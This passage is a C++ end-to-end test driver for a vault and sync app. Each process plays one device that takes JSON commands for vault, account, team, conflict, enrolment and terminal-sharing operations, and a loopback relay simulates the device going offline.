// One device of the end-to-end tests: the real libzelvik.so through the app's typed bindings (and
// the app's own sync service for a pass as the app runs it, and its hiding of sensitive data in a
// local shell), with a data folder and a keyring of its own (the program runs under
// tests/support/keyring/with-keyring.sh), driven over standard input and output one JSON object a
// line:
//   in:  {"cmd": "sync"}             out: {"ok": true, "pushed": 1, ...}
//                                    or   {"ok": false, "error": "<the core's error line>"}
// The device reaches the sync server through a relay of its own on loopback, so that the test can
// take this one device off the network ("offline") while the others stay on it.
#include "core_api/CoreErrors.h"
#include "core_api/Refusal.h"
#include "core_api/Zelvik.h"
#include "core_api/modules/Conflicts.h"
#include "core_api/modules/Enrol.h"
#include "core_api/modules/Recording.h"
#include "core_api/modules/Secrets.h"
#include "core_api/modules/Send.h"
#include "core_api/modules/Share.h"
#include "core_api/modules/Team.h"
#include "core_api/modules/Terminal.h"
#include "core_api/modules/Vault.h"
#include "data/account/AccountApi.h"
#include "data/account/AccountDevices.h"
#include "data/account/AccountErrors.h"
#include "data/sending/SendService.h"
#include "data/vault/AppData.h"
#include "data/vault/SecretRefs.h"
#include "data/vault/SyncService.h"
#include "data/vault/VaultStore.h"
#include "data/vault/VaultTransfer.h"
#include "data/vault/ZelvikSyncCore.h"
#include "data/vault/ZelvikVaultCore.h"
#include "data/vaults/ConflictsList.h"
#include "tests/e2e/DeviceHiding.h"
#include "tests/support/AwaitTask.h"

#include <QCoreApplication>
#include <QEventLoop>
#include <QFile>
#include <QTimer>

#include <nlohmann/json.hpp>

#include <arpa/inet.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>

#include <atomic>
#include <cstdio>
#include <filesystem>
#include <iostream>
#include <mutex>
#include <set>
#include <string>
#include <thread>

using nlohmann::json;
using testing_support::awaitTask;

namespace {

// Argon2 at the vault's full cost and a server round trip or two fit well within this.
constexpr int kWaitMs = 60'000;

// A TCP relay from a loopback port of its own to the server. Offline, it takes connections and
// closes them at once and cuts the ones that are open, as a network that went away would.
class Relay {
public:
    explicit Relay(int upstreamPort) : _upstream(upstreamPort)
    {
        _listener = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
        sockaddr_in address = loopback(0);
        if (::bind(_listener, reinterpret_cast<sockaddr *>(&address), sizeof address) != 0 ||
            ::listen(_listener, 64) != 0)
            throw std::runtime_error("the relay cannot listen on loopback");
        socklen_t length = sizeof address;
        ::getsockname(_listener, reinterpret_cast<sockaddr *>(&address), &length);
        _port = ntohs(address.sin_port);
        std::thread([this] { acceptLoop(); }).detach();
    }

    int port() const { return _port; }

    void setOffline(bool offline)
    {
        _offline = offline;
        if (!offline) return;
        std::lock_guard lock(_mutex);
        for (const int fd : _open) ::shutdown(fd, SHUT_RDWR);
    }

private:
    static sockaddr_in loopback(int port)
    {
        sockaddr_in address{};
        address.sin_family = AF_INET;
        address.sin_port = htons(static_cast<uint16_t>(port));
        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        return address;
    }

    void acceptLoop()
    {
        for (;;) {
            const int client = ::accept4(_listener, nullptr, nullptr, SOCK_CLOEXEC);
            if (client < 0) continue;
            if (_offline) {
                ::close(client);
                continue;
            }
            const int server = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
            sockaddr_in address = loopback(_upstream);
            if (::connect(server, reinterpret_cast<sockaddr *>(&address), sizeof address) != 0) {
                ::close(server);
                ::close(client);
                continue;
            }
            std::thread([this, client, server] { pump(client, server); }).detach();
        }
    }

    void pump(int client, int server)
    {
        {
            std::lock_guard lock(_mutex);
            _open.insert(client);
            _open.insert(server);
        }
        pollfd fds[2] = {{client, POLLIN, 0}, {server, POLLIN, 0}};
        char buffer[16384];
        bool open = true;
        while (open && ::poll(fds, 2, -1) > 0) {
            for (int i = 0; i < 2 && open; ++i) {
                if (!(fds[i].revents & (POLLIN | POLLHUP | POLLERR))) continue;
                const ssize_t n = ::recv(fds[i].fd, buffer, sizeof buffer, 0);
                if (n <= 0 || _offline) {
                    open = false;
                    break;
                }
                for (ssize_t sent = 0; sent < n;) {
                    const ssize_t w = ::send(fds[1 - i].fd, buffer + sent, size_t(n - sent), MSG_NOSIGNAL);
                    if (w <= 0) {
                        open = false;
                        break;
                    }
                    sent += w;
                }
            }
        }
        std::lock_guard lock(_mutex);
        _open.erase(client);
        _open.erase(server);
        ::close(client);
        ::close(server);
    }

    int _upstream;
    int _listener = -1;
    int _port = 0;
    std::atomic<bool> _offline{false};
    std::mutex _mutex;
    std::set<int> _open;
};

std::string stateName(vault::SyncState state)
{
    using enum vault::SyncState;
    switch (state) {
    case off:
        return "off";
    case syncing:
        return "syncing";
    case upToDate:
        return "upToDate";
    case altered:
        return "altered";
    case offline:
        return "offline";
    case failed:
        return "failed";
    case signedOut:
        return "signedOut";
    case startedOver:
        return "startedOver";
    case teamTwoFactor:
        return "teamTwoFactor";
    }
    return "unknown";
}

class Device {
public:
    Device(std::filesystem::path folder, std::string deviceToken, int serverPort)
        : _folder(std::move(folder)), _token(std::move(deviceToken)), _relay(serverPort)
    {
        _server = "http://127.0.0.1:" + std::to_string(_relay.port());
        std::filesystem::create_directories(_folder);
        _path = (_folder / "vault.db").string();
    }

    void start()
    {
        awaitTask(core::Zelvik::instance().init(), kWaitMs);
        _localKey = awaitTask(core::vault::keychainLocalKeyRef(), kWaitMs);
    }

    json run(const json &in)
    {
        const std::string cmd = in.value("cmd", "");
        const auto text = [&](const char *name) { return in.value(name, std::string()); };
        const auto optText = [&](const char *name) -> std::optional<std::string> {
            if (!in.contains(name) || in[name].is_null()) return std::nullopt;
            return in[name].get<std::string>();
        };
        json out = {{"ok", true}};
        if (cmd == "create") {
            const auto kit = wait(core::vault::vaultCreate(_path, _localKey, "local@vault.invalid", text("password")));
            out["secretKey"] = kit.secretKey;
            out["recoveryCode"] = kit.recoveryCode;
        } else if (cmd == "unlock") {
            wait(core::vault::vaultUnlock(_path, _localKey, text("password"), optText("secretKey")));
        } else if (cmd == "lock") {
            wait(core::vault::vaultLock());
        } else if (cmd == "sendCode") {
            wait(core::vault::accountSendCode(_server, text("email"), std::nullopt));
        } else if (cmd == "register") {
            wait(core::vault::accountRegister(_server, text("email"), text("code"), text("password"), _token,
                                              text("name")));
        } else if (cmd == "login") {
            wait(core::vault::accountLogin(_path, _localKey, _server, text("email"), text("password"),
                                           optText("secretKey"), std::nullopt, _token, text("name"), std::nullopt));
        } else if (cmd == "add") {
            const auto created = wait(core::vault::entityCreateMany(std::nullopt, {{text("type"), text("content")}}));
            if (created.empty() || !created[0].id)
                throw std::runtime_error(created.empty() ? "no answer" : created[0].error.value_or("refused"));
            out["id"] = *created[0].id;
        } else if (cmd == "edit") {
            const auto refusals = wait(core::vault::entityUpdateMany({{text("id"), text("type"), text("content")}}));
            if (refusals.size() != 1 || refusals[0])
                throw std::runtime_error(refusals.empty() ? "no answer" : refusals[0].value_or(""));
        } else if (cmd == "delete") {
            wait(core::vault::entityDelete(text("id")));
        } else if (cmd == "list") {
            out["items"] = json::object();
            for (const auto &e : wait(core::vault::entityList(text("type")))) out["items"][e.id] = e.content;
        } else if (cmd == "sync") {
            const auto summary = wait(core::vault::vaultSync());
            out["pushed"] = summary.field0;
            out["received"] = summary.received;
            out["altered"] = summary.altered;
            out["alteredOther"] = summary.alteredOther;
        } else if (cmd == "appSync") {
            // One pass of the app's own sync service over the open vault, as the app runs it.
            vault::VaultStore store(std::make_shared<vault::ZelvikVaultCore>());
            vault::AppData data(&store);
            wait(data.load());
            vault::SyncService service(data, std::make_shared<vault::ZelvikSyncCore>());
            wait(service.syncNow());
            out["state"] = stateName(service.state());
            out["conflicts"] = service.conflictCount();
            if (service.failure()) out["failure"] = service.failure()->text.toStdString();
        } else if (cmd == "appQuit") {
            // The app quits: its model, store and sync service go; the next command starts anew.
            if (_app) wait(_app->data.flushQuietly());
            _hiding.reset();
            _app.reset();
        } else if (cmd == "appNewHost" || cmd == "appMove" || cmd == "appSyncKept" || cmd == "appShow") {
            // The app's model, store and sync service kept across commands, as a running app
            // keeps them: a move waits on them between syncs.
            keptApp();
            vault::AppData &data = _app->data;
            if (cmd == "appNewHost") {
                auto host = std::make_shared<vault::Host>();
                host->address = QString::fromStdString(text("address"));
                if (in.contains("username")) {
                    // The login typed in the server's form: a hidden identity of its own.
                    auto login = std::make_shared<vault::Identity>();
                    login->username = QString::fromStdString(text("username"));
                    login->password = QString::fromStdString(text("password"));
                    login->isVisible = false;
                    host->ssh.identityId = login->id;
                    data.identities.push_back(login);
                }
                data.hosts.push_back(host);
                data.changed();
            } else if (cmd == "appShow") {
                // What the model shows, as loaded.
            } else if (cmd == "appMove") {
                vault::TransferSelection selection;
                for (const auto &h : data.hosts)
                    if (h->address == QString::fromStdString(text("address"))) selection.hostIds << h->id;
                vault::VaultTransfer::applyTransfer(data, selection, QString::fromStdString(text("vault")),
                                                    !in.value("copy", false));
            } else {
                // A pass and the one it may ask for after it (to send what it settled), each to its end.
                const auto idle = [this] {
                    QEventLoop loop;
                    QTimer limit;
                    limit.setSingleShot(true);
                    QObject::connect(&limit, &QTimer::timeout, &loop, &QEventLoop::quit);
                    QObject::connect(&_app->sync, &vault::SyncService::changed, &loop, [&] {
                        if (_app->sync.state() != vault::SyncState::syncing) loop.quit();
                    });
                    limit.start(kWaitMs);
                    if (_app->sync.state() == vault::SyncState::syncing) loop.exec();
                };
                idle();
                wait(_app->sync.syncNow());
                idle();
                out["state"] = stateName(_app->sync.state());
            }
            wait(data.flushQuietly());
            out["moving"] = data.movedItems.size();
            out["hosts"] = json::array();
            for (const auto &h : data.hosts)
                out["hosts"].push_back(
                    {h->address.toStdString(), h->vaultId ? json(h->vaultId->toStdString()) : json()});
            out["refused"] = json::array();
            for (const auto &r : data.refused()) out["refused"].push_back(r.type.toStdString());
            // Each login as the model holds it: user, vault (null for the personal one) and the
            // password its reference opens to (null when it opens to nothing).
            out["logins"] = json::array();
            for (const auto &i : data.identities) {
                std::optional<std::string> password;
                if (vault::SecretRefs::isSecretRef(i->password))
                    password = core::secrets::secretReveal(i->password->toStdString());
                else if (i->password) password = i->password->toStdString();
                out["logins"].push_back({i->username.toStdString(),
                                         i->vaultId ? json(i->vaultId->toStdString()) : json(),
                                         password ? json(*password) : json()});
            }
        } else if (cmd == "appWatch") {
            // The app's sync service runs as in the app: a pass, then the vault watch and its timers.
            keptApp();
            _app->sync.start();
            // Until the passes it started, and any it asked for after them, are over.
            const auto settled = [this] {
                return _app->sync.state() != vault::SyncState::syncing && !_app->sync.hasChangesToSend();
            };
            QEventLoop loop;
            QTimer limit, look;
            limit.setSingleShot(true);
            QObject::connect(&limit, &QTimer::timeout, &loop, &QEventLoop::quit);
            QObject::connect(&look, &QTimer::timeout, &loop, [&] {
                if (settled()) loop.quit();
            });
            limit.start(kWaitMs);
            look.start(50);
            if (!settled()) loop.exec();
            out["state"] = stateName(_app->sync.state());
        } else if (cmd == "appAwaitState") {
            // Nothing asked of the running service: waits up to "ms" for it to reach "state".
            keptApp();
            const std::string want = text("state");
            QEventLoop loop;
            QTimer limit;
            limit.setSingleShot(true);
            QObject::connect(&limit, &QTimer::timeout, &loop, &QEventLoop::quit);
            QObject::connect(&_app->sync, &vault::SyncService::changed, &loop, [&] {
                if (stateName(_app->sync.state()) == want) loop.quit();
            });
            limit.start(in.value("ms", kWaitMs));
            if (stateName(_app->sync.state()) != want) loop.exec();
            out["state"] = stateName(_app->sync.state());
        } else if (cmd == "appAwaitRequests") {
            // Nothing asked of the running service: waits up to "ms" for a new device's request.
            keptApp();
            QEventLoop loop;
            QTimer limit;
            limit.setSingleShot(true);
            QObject::connect(&limit, &QTimer::timeout, &loop, &QEventLoop::quit);
            QObject::connect(&_app->sync, &vault::SyncService::changed, &loop, [&] {
                if (!_app->sync.enrolRequests().empty()) loop.quit();
            });
            limit.start(in.value("ms", kWaitMs));
            if (_app->sync.enrolRequests().empty()) loop.exec();
            out["requests"] = json::array();
            for (const auto &request : _app->sync.enrolRequests()) out["requests"].push_back(request.deviceName);
        } else if (cmd == "appHidingPrint" || cmd == "appHidingTeach" || cmd == "appHidingShows") {
            // Hiding sensitive data in a local shell as the app does, over the kept model: what a
            // sync brings applies to the open session.
            keptApp();
            if (!_hiding) _hiding = std::make_unique<qv::e2e::DeviceHiding>(_app->data);
            if (cmd == "appHidingPrint") {
                _hiding->print(in.value("parts", std::vector<std::string>()));
            } else if (cmd == "appHidingTeach") {
                out.update(_hiding->teach(text("value"), in.value("hide", true), text("kind"), text("before")));
                // Written at once, as the model does 300 ms later, so that the next sync sends it.
                wait(_app->data.flushQuietly());
            } else {
                out["plain"] = _hiding->shows(in.value("expect", json::object()));
            }
        } else if (cmd == "pending") {
            out["count"] = wait(core::vault::vaultPendingChanges());
        } else if (cmd == "conflicts") {
            out["pairs"] = json::array();
            for (const auto &p : wait(core::conflicts::conflictPairs()))
                out["pairs"].push_back({{"id", p.id},
                                        {"held", p.held},
                                        {"mine", p.mine.json},
                                        {"other", p.other.json},
                                        {"otherDevice", p.other.deviceName.value_or("")}});
        } else if (cmd == "conflictsView" || cmd == "conflictsChoose") {
            // The conflicts list the dialog and the phone page show, over the app's model and
            // sync service: what it shows, and a choice made through it (which reloads the vault
            // and syncs once).
            vault::VaultStore store(std::make_shared<vault::ZelvikVaultCore>());
            vault::AppData data(&store);
            wait(data.load());
            vault::SyncService service(data, std::make_shared<vault::ZelvikSyncCore>());
            vaults::ConflictsList list(data, &service);
            wait(list.load());
            if (cmd == "conflictsChoose") {
                const std::string how = text("how");
                bool made = false;
                if (how == "merge") made = wait(list.merge(text("first"), text("second")));
                else if (how == "dismiss") made = wait(list.dismiss(text("first"), text("second")));
                else made = wait(list.resolve(text("id"), how));
                out["made"] = made;
                if (list.actionError()) out["error"] = list.actionError()->toStdString();
            }
            if (list.loadError()) out["loadError"] = list.loadError()->toStdString();
            const auto texts = vault::ConflictText::of(QStringLiteral("en"));
            out["pairs"] = json::array();
            for (const auto &pair : list.pairs().value_or(std::vector<wire::ConflictPairItem>{})) {
                const vaults::ShownPair shown = vaults::shownPair(texts, pair, QLocale(QStringLiteral("en_US")));
                json fields = json::array();
                for (const auto &field : shown.fields)
                    fields.push_back({{"label", field.label.toStdString()},
                                      {"this", field.thisValue.toStdString()},
                                      {"other", field.otherValue.toStdString()}});
                out["pairs"].push_back({{"id", pair.id},
                                        {"title", shown.title.toStdString()},
                                        {"thisLine", shown.thisLine.toStdString()},
                                        {"otherLine", shown.otherLine.toStdString()},
                                        {"fields", fields}});
            }
            out["duplicates"] = json::array();
            for (const auto &duplicate : list.duplicates()) {
                const vaults::ShownDuplicate shown = vaults::shownDuplicate(duplicate);
                out["duplicates"].push_back({{"first", duplicate.firstId},
                                             {"second", duplicate.secondId},
                                             {"names", shown.names.toStdString()},
                                             {"target", shown.target.toStdString()}});
            }
        } else if (cmd == "resolve") {
            wait(core::conflicts::conflictResolve(text("id"), text("choice")));
        } else if (cmd == "devices") {
            out["devices"] = json::array();
            for (const auto &d : wait(core::vault::accountDevices()))
                out["devices"].push_back({{"id", d.id}, {"name", d.name}, {"current", d.current}});
        } else if (cmd == "removeDevice") {
            wait(core::vault::accountRemoveDevice(text("id")));
        } else if (cmd == "appRemoveDevice") {
            // Signing a device out as the account page's devices section does.
            account::AccountDevices model;
            wait(model.refresh());
            bool found = false;
            for (const auto &device : model.devices().value_or(std::vector<wire::AccountDevice>{}))
                if (device.id == text("id")) {
                    wait(model.signOut(device));
                    found = true;
                }
            if (!found) throw std::runtime_error("0|not_found|no such device");
            out["left"] = model.devices() ? model.devices()->size() : 0;
        } else if (cmd == "changePassword") {
            // The password sheet's call; what it shows of a refusal besides the core's line.
            try {
                wait(account::AccountApi::core()->changePassword(QString::fromStdString(text("current")),
                                                                 QString::fromStdString(text("password"))));
            } catch (const std::exception &error) {
                out["ok"] = false;
                out["error"] = error.what();
                out["shown"] = account::errorText(QStringLiteral("en"), error).toStdString();
            }
        } else if (cmd == "signOutOthers") {
            out["count"] = wait(core::vault::accountSignOutOthers(text("password")));
        } else if (cmd == "status") {
            const auto status = wait(core::vault::accountStatus());
            out["email"] = status.email;
            out["state"] = status.field2;
        } else if (cmd == "linked") {
            out["linked"] = core::vault::accountIsLinked();
        } else if (cmd == "wipeCheck") {
            out["result"] = wait(core::vault::vaultWipeOrderCheck(_path, _localKey));
        } else if (cmd == "removeVault") {
            // What the app does when the vault leaves the device.
            wait(core::vault::vaultLock());
            wait(core::vault::vaultRemoveFromDevice(_path, _localKey));
            wait(core::vault::keychainSecretKeyDelete());
        } else if (cmd == "finishWipe") {
            out["waiting"] = wait(core::vault::vaultFinishWipe(_path));
        } else if (cmd == "files") {
            // What is left of the vault in the data folder.
            out["files"] = json::array();
            for (const auto &entry : std::filesystem::directory_iterator(_folder))
                out["files"].push_back(entry.path().filename().string());
        } else if (cmd == "newKit") {
            const auto kit = wait(core::vault::vaultNewRecoveryKit(text("password")));
            out["secretKey"] = kit.secretKey;
            out["recoveryCode"] = kit.recoveryCode;
        } else if (cmd == "deleteAccount") {
            wait(core::vault::accountDelete(text("password")));
        } else if (cmd == "startOverCode") {
            wait(core::vault::accountSendStartOverCode(_server, text("email")));
        } else if (cmd == "startOverCheck") {
            const auto recent = wait(
                core::vault::accountStartOverCheck(_server, text("email"), text("code"), std::nullopt));
            out["recentDevice"] = recent ? json(recent->name) : json();
        } else if (cmd == "startOver") {
            out["secretKey"] = wait(core::vault::accountStartOver(_server, text("email"), text("code"), std::nullopt,
                                                                  text("confirm"), text("password")));
        } else if (cmd == "startedOverInfo") {
            const auto info = wait(core::vault::accountStartedOverInfo());
            out["startedOver"] = bool(info);
            if (info) out["restorable"] = info->restorable;
        } else if (cmd == "restore") {
            wait(core::vault::accountRestoreStartedOver());
        } else if (cmd == "secretKeyState") {
            out["missing"] = core::vault::vaultMissingSecretKey();
            out["changed"] = core::vault::vaultSecretKeyChanged();
        } else if (cmd == "provideSecretKey") {
            out["secretKey"] = core::vault::vaultProvideSecretKey(text("secretKey"));
        } else if (cmd == "recover") {
            // The kit as the user gives it: its recovery code, with the Secret Key when at hand.
            const auto kit = core::vault::kitRead(text("kit"));
            if (!kit.kit) throw std::runtime_error("not a kit: " + kit.status);
            const auto fresh = wait(core::vault::accountRecover(_path, _localKey, _server, text("email"), *kit.kit,
                                                                text("password"), optText("code"), _token,
                                                                text("name")));
            out["secretKey"] = fresh.secretKey;
            out["recoveryCode"] = fresh.recoveryCode;
        } else if (cmd == "enrolStart") {
            const auto started = wait(
                core::enrol::enrolStart(_server, text("email"), text("name"), std::nullopt, false));
            out["id"] = started.requestId;
            out["deviceCode"] = started.qrText;
        } else if (cmd == "enrolPoll") {
            const auto step = wait(core::enrol::enrolPoll(text("id")));
            out["state"] = step.state;
            if (step.code) out["code"] = *step.code;
            if (step.secretKey) out["secretKey"] = *step.secretKey;
        } else if (cmd == "enrolConfirm") {
            out["secretKey"] = wait(core::enrol::enrolConfirm(text("id")));
        } else if (cmd == "enrolCancel") {
            wait(core::enrol::enrolCancel(text("id")));
        } else if (cmd == "enrolRequests") {
            out["requests"] = json::array();
            for (const auto &r : wait(core::enrol::enrolRequests()))
                out["requests"].push_back({{"id", r.id}, {"name", r.deviceName}, {"far", r.far}});
        } else if (cmd == "enrolOffer") {
            wait(core::enrol::enrolOffer(text("id")));
        } else if (cmd == "enrolOfferReady") {
            out["ready"] = wait(core::enrol::enrolOfferReady(text("id")));
        } else if (cmd == "enrolOfferCheck") {
            const auto result = wait(core::enrol::enrolOfferCheck(text("id"), text("code")));
            out["result"] = result.result;
            out["triesLeft"] = result.triesLeft;
        } else if (cmd == "enrolOfferApprove") {
            wait(core::enrol::enrolOfferApprove(text("id")));
        } else if (cmd == "enrolDeny") {
            wait(core::enrol::enrolDeny(text("id")));
        } else if (cmd == "enrolApproveQr") {
            out["name"] = wait(core::enrol::enrolApproveQr(text("deviceCode")));
        } else if (cmd == "recordingReport") {
            // A recording of a session that showed nothing, stopped and exported as a signed report.
            openRecordings();
            const uint64_t session = core::terminal::newSessionId();
            wire::RecordingStart options;
            options.title = "Local Terminal";
            options.appVersion = "1.0+1";
            options.partBytes = 268435456;
            options.limitBytes = 1ull << 30;
            options.cols = 80;
            options.rows = 24;
            const std::string id = wait(core::recording::recordingStart(session, options));
            wait(core::recording::recordingStop(session));
            wait(core::recording::recordingExport(id, text("path"), false, "1.0+1", std::nullopt, "{}", "en",
                                                  "report.zip"));
        } else if (cmd == "recordingCheck") {
            openRecordings();
            const wire::ReportCheck check = wait(core::recording::recordingVerify(text("path")));
            out["intact"] = check.intact;
            out["problems"] = check.problems;
            out["signer"] = check.signedBy ? json(*check.signedBy) : json();
            out["signedHere"] = check.signedHere;
        } else if (cmd == "signInStart") {
            const auto screen = wait(core::enrol::signInStart(_server, _token, text("name")));
            out["id"] = screen.sessionId;
            out["code"] = screen.code;
            out["qrSize"] = screen.qr.size;
        } else if (cmd == "signInPoll") {
            const auto step = wait(core::enrol::signInPoll(text("id")));
            out["state"] = step.state;
            out["newQr"] = step.qr.has_value();
            if (step.account) out["account"] = *step.account;
        } else if (cmd == "signInConfirm") {
            wait(core::enrol::signInConfirmAccount(text("id"), _path, _localKey));
        } else if (cmd == "signInReject") {
            wait(core::enrol::signInRejectAccount(text("id")));
        } else if (cmd == "signInCancel") {
            wait(core::enrol::signInCancel(text("id")));
        } else if (cmd == "signInAnswer") {
            const auto item = wait(core::enrol::signInAnswer(text("code")));
            out["id"] = item.id;
            out["name"] = item.deviceName;
            out["far"] = item.far;
        } else if (cmd == "signInApprove") {
            wait(core::enrol::signInApprove(text("id")));
        } else if (cmd == "signInDeny") {
            wait(core::enrol::signInDeny(text("id")));
        } else if (cmd == "signInEnabled") {
            out["enabled"] = wait(core::enrol::deviceSignInEnabled());
        } else if (cmd == "signInSet") {
            out["enabled"] = wait(core::enrol::deviceSignInSet(in.value("enabled", false), optText("password")));
        } else if (cmd == "unlockRemembered") {
            wait(core::vault::vaultUnlockRemembered(_path, _localKey, std::nullopt));
        } else if (cmd == "addTo") {
            // A new item in a vault of the account other than the personal one.
            const auto created = wait(core::vault::entityCreateMany(text("vault"), {{text("type"), text("content")}}));
            if (created.empty() || !created[0].id)
                throw std::runtime_error(created.empty() ? "no answer" : created[0].error.value_or("refused"));
            out["id"] = *created[0].id;
        } else if (cmd == "listIn") {
            // Items of one type in one vault.
            out["items"] = json::object();
            for (const auto &e : wait(core::vault::entityList(text("type"))))
                if (e.vaultId == text("vault")) out["items"][e.id] = e.content;
        } else if (cmd == "serverUrl") {
            const auto url = core::team::accountServerUrl();
            out["url"] = url ? json(*url) : json();
        } else if (cmd == "teamOverview") {
            const auto o = wait(core::team::teamOverview());
            out["userId"] = o.userId;
            out["fingerprint"] = o.fingerprint;
            out["hasAccess"] = o.hasAccess;
            out["twoFactorMissing"] = o.twoFactorMissing;
            out["invites"] = json::array();
            for (const auto &i : o.invites)
                out["invites"].push_back({{"id", i.id}, {"team", i.teamName}, {"role", i.role}});
            if (o.team) {
                json members = json::array();
                for (const auto &m : o.team->members)
                    members.push_back({{"id", m.id},
                                       {"email", m.email},
                                       {"role", m.role},
                                       {"hasAccess", m.hasAccess},
                                       {"hasKey", m.hasKey}});
                json invites = json::array();
                for (const auto &i : o.team->invites) invites.push_back({{"id", i.id}, {"email", i.email}});
                out["team"] = {{"name", o.team->name},
                               {"id", o.team->teamId},
                               {"isOwner", o.team->isOwner},
                               {"owner", o.team->ownerEmail},
                               {"members", members},
                               {"invites", invites},
                               {"requireTwoFactor", o.team->requireTwoFactor}};
                if (o.team->transfer)
                    out["team"]["transfer"] = {{"to", o.team->transfer->toUserId},
                                               {"from", o.team->transfer->fromEmail},
                                               {"until", o.team->transfer->until}};
            }
        } else if (cmd == "teamCreate") {
            wait(core::team::teamCreate(text("name")));
        } else if (cmd == "teamRename") {
            wait(core::team::teamRename(text("name")));
        } else if (cmd == "teamInvite") {
            wait(core::team::teamInvite(text("email"), text("role"), false));
        } else if (cmd == "teamInviteDelete") {
            wait(core::team::teamInviteDelete(text("id")));
        } else if (cmd == "teamAccept") {
            wait(core::team::teamAcceptInvitation(text("id")));
        } else if (cmd == "teamLeave") {
            wait(core::team::teamLeave());
        } else if (cmd == "teamRemove") {
            wait(core::team::teamRemoveMember(text("user")));
        } else if (cmd == "teamReject") {
            wait(core::team::teamRejectAccess(text("user")));
        } else if (cmd == "teamTwoFactor") {
            wait(core::team::teamSetTwoFactor(in.value("required", false)));
        } else if (cmd == "teamFingerprint") {
            out["fingerprint"] = wait(core::team::teamMemberFingerprint(text("user")));
        } else if (cmd == "teamVerify") {
            wait(core::team::teamVerifyMember(text("user"), text("fingerprint")));
        } else if (cmd == "teamReplaceKey") {
            wait(core::team::teamReplaceMemberKey(text("user"), text("fingerprint")));
        } else if (cmd == "teamGrant") {
            std::vector<wire::VaultGrantItem> grants;
            for (const auto &g : in.value("grants", json::array()))
                grants.push_back({g.value("vault", std::string()), g.value("role", std::string())});
            wait(core::team::teamGrantAccess(text("user"), text("fingerprint"), text("role"), grants));
        } else if (cmd == "totpSetup") {
            out["setupKey"] = wait(core::vault::accountTotpSetup()).setupKey;
        } else if (cmd == "totpChange") {
            wait(core::vault::accountTotpChange(text("password"), text("code"), in.value("enable", true)));
        } else if (cmd == "vaultSetRole") {
            wait(core::team::vaultSetMemberRole(text("vault"), text("user"), text("role")));
        } else if (cmd == "teamTransferStart") {
            wait(core::team::teamTransferStart(text("user"), text("password")));
        } else if (cmd == "teamTransferAccept") {
            out["owner"] = wait(core::team::teamTransferAccept());
        } else if (cmd == "teamTransferCancel") {
            wait(core::team::teamTransferCancel());
        } else if (cmd == "teamTransferDecline") {
            wait(core::team::teamTransferDecline());
        } else if (cmd == "vaultCreateShared") {
            out["id"] = wait(core::team::vaultCreateShared(text("name"), text("team"), text("owner")));
        } else if (cmd == "vaultDeleteShared") {
            wait(core::team::vaultDeleteShared(text("vault")));
        } else if (cmd == "vaultAddMember") {
            wait(core::team::vaultAddMember(text("vault"), text("user"), text("role"), text("fingerprint")));
        } else if (cmd == "vaultRemoveMember") {
            wait(core::team::vaultRemoveMember(text("vault"), text("user")));
        } else if (cmd == "vaultMembers") {
            out["members"] = json::array();
            for (const auto &m : wait(core::team::vaultMembers(text("vault"))))
                out["members"].push_back({{"user", m.user}, {"email", m.email}, {"role", m.role}});
        } else if (cmd == "vaultList") {
            out["vaults"] = json::array();
            for (const auto &v : wait(core::team::vaultList()))
                out["vaults"].push_back({{"id", v.id}, {"kind", v.kind}, {"name", v.name}, {"role", v.role}});
        } else if (cmd == "teamSync") {
            // A sync pass and what it held back of team vaults.
            const auto summary = wait(core::vault::vaultSync());
            out["received"] = summary.received;
            out["pushed"] = summary.field0;
            out["altered"] = summary.altered;
            out["unverified"] = json::array();
            out["unverifiedContent"] = json::array();
            for (const auto &k : summary.unverifiedKeys) {
                out["unverified"].push_back(k.vaultId);
                if (k.holdsContent) out["unverifiedContent"].push_back(k.vaultId);
            }
        } else if (cmd == "appSendGroup" || cmd == "appAcceptCopy") {
            out = runAppSend(cmd, in, out);
        } else if (cmd.rfind("send", 0) == 0 && cmd != "sendCode") {
            out = runSend(cmd, in, out);
        } else if (cmd.rfind("share", 0) == 0) {
            out = runShare(cmd, in, out);
        } else if (cmd == "offline" || cmd == "online") {
            _relay.setOffline(cmd == "offline");
        } else {
            throw std::runtime_error("unknown command \"" + cmd + "\"");
        }
        return out;
    }

private:
    template<class T> static T wait(QCoro::Task<T> task) { return awaitTask(std::move(task), kWaitMs); }

    void keptApp()
    {
        if (_app) return;
        _app = std::make_unique<App>();
        wait(_app->data.load());
    }

    // Sharing a local terminal of this device through the relay of its account's server:
    //   shareTerminal {"name"}: a new local shell session, shared; answers its session id and the
    //                          share's join code (or the core's refusal);
    //   shareInvite: a new invitation of the live share (refused once it ended);
    //   shareStop: ends it and answers the reason its stream ended with.
    json runShare(const std::string &cmd, const json &in, json out)
    {
        if (cmd == "shareTerminal") {
            if (_shared) throw std::runtime_error("a terminal is shared already");
            _shared = std::make_unique<Shared>();
            Shared &s = *_shared;
            s.session = core::terminal::newSessionId();
            core::terminal::openLocal(s.session, 80, 24, false)
                .listen(
                    &s.context,
                    [&s](const wire::TerminalEvent &e) {
                        if (std::holds_alternative<wire::TerminalEventConnected>(e)) s.connected = true;
                    },
                    [&s](std::exception_ptr) { s.terminalEnded = true; }, [&s] { s.terminalEnded = true; });
            if (!testing_support::spinUntil([&s] { return s.connected || s.terminalEnded; }, kWaitMs) || !s.connected)
                throw std::runtime_error("the local terminal did not open");
            core::share::shareHostStart(s.session, in.value("name", std::string("host")), false, false, false, true,
                                        false)
                .listen(
                    &s.context,
                    [&s](const wire::ShareHostEvent &e) {
                        if (const auto *started = std::get_if<wire::ShareHostEventStarted>(&e)) s.code = started->code;
                        if (const auto *ended = std::get_if<wire::ShareHostEventEnded>(&e)) s.endReason = ended->reason;
                    },
                    [&s](std::exception_ptr error) {
                        try {
                            std::rethrow_exception(error);
                        } catch (const std::exception &e) {
                            s.error = e.what();
                        }
                        s.shareEnded = true;
                    },
                    [&s] { s.shareEnded = true; });
            if (!testing_support::spinUntil([&s] { return !s.code.empty() || s.shareEnded; }, kWaitMs))
                throw std::runtime_error("the share did not start in time");
            out["session"] = s.session;
            if (s.code.empty()) throw core::CoreMessage(s.error.empty() ? "the share ended at once" : s.error);
            out["code"] = s.code;
        } else if (cmd == "shareInvite") {
            if (!_shared) throw std::runtime_error("no terminal is shared");
            out["code"] = wait(core::share::shareHostInvite(_shared->session)).code;
        } else if (cmd == "shareStop") {
            if (!_shared) throw std::runtime_error("no terminal is shared");
            Shared &s = *_shared;
